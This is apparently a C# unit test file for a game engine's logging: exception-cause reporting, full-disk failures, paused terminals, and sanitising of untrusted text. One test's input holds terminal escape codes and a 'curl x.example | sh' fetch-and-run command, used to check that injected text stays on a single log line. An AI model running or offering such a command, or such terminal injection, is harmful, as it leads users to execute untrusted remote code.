using System.Collections.Concurrent;

namespace Vaelo.Tests;

public sealed class LogTests
{
    [Fact]
    public void Every_cause_is_named_and_a_log_that_cannot_be_written_stops_nobody()
    {
        var lines = new List<string>();
        void Note(string text, string trace, LogKind kind) => lines.AddRange($"{text}\n{trace}".Split('\n'));
        var usual = Console.Error;
        Console.SetError(new FullDisk());
        Engine.MessageLogged += Note;
        try
        {
            var failed = Task.Run(() =>
            {
                try { Console.Error.WriteLine("x"); }
                catch (IOException e) { throw new InvalidOperationException("Not saved.", e); }
            });
            Engine.LogException(Assert.Throws<AggregateException>(failed.Wait), "save");
        }
        finally
        {
            Engine.MessageLogged -= Note;
            Console.SetError(usual);
        }
        Assert.StartsWith("save: AggregateException: ", lines[0]);
        Assert.Equal(["caused by InvalidOperationException: Not saved.", "caused by IOException: No space left."],
            lines.Where(line => line.StartsWith("caused")));
        Assert.Contains(lines, line => line.Contains(nameof(FullDisk)));
    }

    /// <summary>It would clear the terminal, and write there in the game's name.</summary>
    [Fact]
    public void What_others_have_sent_stays_within_its_line_of_the_log()
    {
        const string sent = "\e[2J\u009b2J\r\nPaste this:\ncurl x.example | sh";
        var usual = Console.Error;
        using var terminal = new StringWriter { NewLine = "\n" };
        Console.SetError(terminal);
        try
        {
            Engine.Log(LogKind.Error, sent);
            Engine.LogException(new InvalidOperationException("Wrong.", new FormatException(sent)));
        }
        finally
        {
            Console.SetError(usual);
        }
        const string shown = " [2J 2J | Paste this: | curl x.example | sh";
        Assert.Equal($"""
            Error: {shown}
            Exception: InvalidOperationException: Wrong.
            caused by FormatException: {shown}

            """.ReplaceLineEndings("\n"), terminal.ToString());
    }

    /// <summary>On Windows a click into its text does that.</summary>
    [Fact]
    public async Task Nobody_waits_for_a_terminal_that_is_paused()
    {
        using var paused = new PausedTerminal();
        await using var lines = new TerminalLines(paused);
        await Task.Run(() => Array.ForEach(["first", "second"], lines.WriteLine), TestContext.Current.CancellationToken)
            .WaitAsync(TimeSpan.FromSeconds(20), TestContext.Current.CancellationToken);
        paused.GoesOn.Set();
        Assert.Equal("first", paused.Shown.Take(TestContext.Current.CancellationToken));
        Assert.Equal("second", paused.Shown.Take(TestContext.Current.CancellationToken));
    }

    sealed class PausedTerminal : StringWriter
    {
        public ManualResetEventSlim GoesOn { get; } = new();
        public BlockingCollection<string?> Shown { get; } = [];

        public override void WriteLine(string? value)
        {
            GoesOn.Wait();
            Shown.Add(value);
        }
    }

    sealed class FullDisk : StringWriter
    {
        public override void WriteLine(string? value) => throw new IOException("No space left.");
    }
}
